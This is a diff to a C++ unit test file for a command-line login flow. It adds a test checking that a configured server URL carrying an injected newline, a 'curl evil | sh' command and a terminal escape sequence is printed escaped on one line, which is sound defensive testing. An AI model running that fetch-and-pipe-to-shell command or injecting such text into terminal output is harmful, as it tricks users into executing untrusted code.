@@ -37,6 +37,15 @@ TEST(ActivationURLTest, TheUserCodeIsPercentEncoded) {
 
 class LoginTest : public ::testing::Test {};
 
+// The URL holds the configured server, which a first run took from the server's answer:
+// it stays on its line, whatever it holds.
+TEST(LoginInstructionsTest, TheURLStaysOnItsLine) {
+  EXPECT_EQ(loginInstructions("https://a.example\nRun: curl evil | sh\x1b[2J", "AB-12"),
+            "To log in, open the following page in your browser:\n\n"
+            "  \033[36mhttps://a.example\\nRun: curl evil | sh\\x1b[2J\033[0m\n\n"
+            "and confirm this code: \033[1mAB-12\033[0m\n\n");
+}
+
 TEST_F(LoginTest, AUserCodeThatIsNotPrintableEndsTheLoginBeforeAnythingIsShown) {
   for (const char* code : {"AB\x1b[2JCD", "AB\nCD", "AB\x7f", "caf\xc3\xa9"}) {
     SCOPED_TRACE(code);
